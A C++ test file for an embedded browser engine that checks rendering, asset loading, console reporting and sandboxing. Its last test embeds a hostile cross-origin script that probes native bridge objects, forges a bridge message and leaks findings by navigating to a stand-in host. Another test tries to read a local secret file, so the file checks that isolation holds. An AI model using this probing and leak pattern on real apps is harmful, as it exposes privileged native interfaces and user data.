#include "engine/browser/BitmapSurface.h"
#include "tests/browser/BrowserTest.h"
#include "tests/support/TempFolder.h"

#include <array>

namespace kro::browser {
namespace {

using Pages = BrowserTest;
using namespace testing;
using Bgra = std::array<int, 4>;

Bgra getPixel(const BitmapSurface* surface, int x, int y)
{
    if (!surface || x >= surface->getWidth() || y >= surface->getHeight())
        return {-1};
    const std::uint8_t* pixel = surface->getBuffer() + (y * surface->getWidth() + x) * BitmapSurface::kBytesPerPixel;
    return {pixel[0], pixel[1], pixel[2], pixel[3]};
}

TEST_F(Pages, ArePaintedPremultipliedAndOnlyWhenTheyChange)
{
    EXPECT_EQ(m_view->getSurface(), nullptr);
    load(
        R"(<div id=panel style="position: fixed; right: 0; bottom: 0; width: 20px; height: 20px; background: #ff000080">)");
    const auto shows = [&](int x, int y, Bgra colour) {
        return updateUntil([&] { return getPixel(m_view->getSurface(), x, y) == colour; });
    };
    ASSERT_TRUE(shows(kWidth - 20, kHeight - 20, {0, 0, 128, 128}));
    BitmapSurface& surface = *m_view->getSurface();
    EXPECT_EQ(surface.getAlphaAt(kWidth - 1, kHeight - 1), 128);
    EXPECT_EQ(surface.getAlphaAt(kWidth - 21, kHeight - 1), 0);
    EXPECT_EQ(surface.getAlphaAt(kWidth, kHeight - 1), 0);

    int cleanUpdates = 0;
    EXPECT_TRUE(updateUntil([&] {
        cleanUpdates = m_view->getSurface()->isDirty() ? 0 : cleanUpdates + 1;
        surface.setDirty(false);
        return cleanUpdates == 200;
    }));
    evaluate("panel.style.background = '#0000ff40'");
    EXPECT_TRUE(shows(kWidth - 1, kHeight - 1, {64, 0, 0, 64}));
    EXPECT_TRUE(surface.isDirty());

    for (const auto& [width, height] : {std::pair{2001, 1201}, {101, 51}}) {
        m_view->resize(width, height);
        EXPECT_TRUE(becomes("[innerWidth, innerHeight]", tools::concat("[", width, ",", height, "]")));
        EXPECT_TRUE(updateUntil([&, expected = width] { return m_view->getSurface()->getWidth() == expected; }));
        EXPECT_TRUE(shows(width - 1, height - 1, {64, 0, 0, 64}));
        EXPECT_EQ(surface.getHeight(), height);
    }
}

TEST_F(Pages, LeaveNothingBehindWhenTheyScrollOrGo)
{
    load(
        R"(<style>html { background: #00f }</style><div style="height: 100px"></div><div style="height: 900px; background: #f00">)");
    const auto shows = [&](int y, Bgra colour) {
        return updateUntil([&] { return getPixel(m_view->getSurface(), 10, y) == colour; });
    };
    const Bgra kBlue{255, 0, 0, 255};
    const Bgra kRed{0, 0, 255, 255};
    ASSERT_TRUE(shows(90, kBlue));
    evaluate("scrollTo(0, 30)");
    EXPECT_TRUE(shows(90, kRed));
    EXPECT_TRUE(shows(60, kBlue));

    load("");
    EXPECT_TRUE(shows(90, {0, 0, 0, 0}));
}

TEST_F(Pages, LoadAssetsAndTellOfTheirProgress)
{
    m_files["dir/a b.js"] = "var text = 'é'";
    m_files["style.css"] = "body { width: 77px }";
    m_files["frame.html"] = "<script>console.log(Native.call('echo', 'from the frame'))</script>";
    load(R"html(<link rel=stylesheet href=style.css><script src="dir/a b.js?v=1#x"></script>
        <iframe src=frame.html></iframe><img src="made/up(1, 2)"><img src="bad%00%">)html");
    EXPECT_EQ(json("[text, document.body.offsetWidth]"), R"(["é",77])");
    EXPECT_THAT(m_requests, IsSupersetOf({"made/up(1, 2)", "bad%00%"}));
    EXPECT_TRUE(printed("from the frame"));
    EXPECT_THAT(m_loadEvents, UnorderedElementsAre("begin", "ready", "begin frame", "finish frame", "finish"));
    evaluate("fetch('style.css').then(response => response.text()).then(console.log)");
    EXPECT_TRUE(printed(m_files["style.css"]));

    m_files["dir/a b.js"] = "var text = 'new'";
    m_session->clearCache();
    load(R"(<script src="dir/a b.js?v=1#x"></script>)");
    EXPECT_EQ(json("text"), R"("new")");

    m_loadEvents.clear();
    m_view->loadUrl("asset://unknown/main.html");
    EXPECT_TRUE(m_view->isLoading());
    EXPECT_TRUE(updateUntil([&] { return !m_view->isLoading(); }));
    EXPECT_THAT(m_loadEvents, ElementsAre("begin", "fail: No data source has answered."));
}

TEST_F(Pages, ReportConsoleOutputAndUncaughtErrors)
{
    m_files["broken.js"] = "var = 1";
    load(R"(<script>console.warn('a', 1, {b: 2}); alert('ignored'); foo();</script>
        <script src=broken.js></script>
        <script>page.fail = () => null.x; Promise.reject(new RangeError('unhandled'))</script>)");
    ASSERT_TRUE(printed("Uncaught RangeError: unhandled"));
    m_page.invokeAsync("fail", {});
    ASSERT_TRUE(updateUntil([&] { return m_console.size() >= 5; }));
    EXPECT_THAT(m_console,
                UnorderedElementsAre(R"(a 1 {"b":2})", "Uncaught ReferenceError: foo is not defined",
                                     StartsWith("Uncaught SyntaxError: "), _, StartsWith("Uncaught TypeError: ")));
}

TEST_F(Pages, NeitherReadNorWriteTheDisk)
{
    const test::TempFolder folder;
    const std::string url = "file://" + folder.write("secret.js", "var secret = 1").string();
    load("<script src='" + url + "'></script><a id=link download=saved.txt href='data:,text'></a>");
    EXPECT_EQ(json("typeof secret"), R"("undefined")");
    evaluate("fetch('" + url + "').then(() => console.log('read'), () => console.log('refused'))");
    EXPECT_TRUE(printed("refused"));

    evaluate("link.click()");
    EXPECT_TRUE(updateUntil([&] { return m_log.take("may not download") > 0; }));
    load("");
    EXPECT_FALSE(std::filesystem::exists(std::filesystem::path(getenv("HOME")) / "saved.txt"));
}

TEST_F(Pages, OfOtherOriginsReachNothing)
{
    // It tells what it found by the only way left, a navigation that the interceptor sees.
    const std::string stranger = R"(data:text/html,<script>
        let found = typeof Native + typeof __korvathBridge;
        try { found += typeof top.Native; } catch { found += 'undefined'; }
        const forged = '[1,"notify",1,"notify",0,["a","forged"]]';
        webkit.messageHandlers.bridge.postMessage(forged);
        found += prompt('[0,"hello"]');
        const image = new Image;
        image.onload = image.onerror = () => { location = 'http://report.invalid/' + found; };
        image.src = 'asset://data/private.png';
        </script>)";
    struct Interceptor final : ResourceInterceptor {
        bool onFilterNavigation(const std::string& url) override
        {
            if (url.starts_with("http:"))
                reports.push_back(url);
            return url.starts_with("http:");
        }
        std::vector<std::string> reports;
    } interceptor;
    m_core->setResourceInterceptor(&interceptor);

    load("<iframe id=frame></iframe><script>page.embed = url => { frame.src = url; }</script>");
    m_page.invoke("embed", {stranger});
    EXPECT_TRUE(updateUntil([&] { return interceptor.reports.size() == 1; }));
    EXPECT_EQ(json("1"), "1");
    m_view->loadUrl(stranger);
    EXPECT_TRUE(updateUntil([&] { return interceptor.reports.size() == 2; }));

    EXPECT_THAT(interceptor.reports, Each("http://report.invalid/undefinedundefinedundefinednull"));
    EXPECT_THAT(m_requests, ElementsAre("main.html"));
    m_core->setResourceInterceptor(nullptr);
}

} // namespace
} // namespace kro::browser
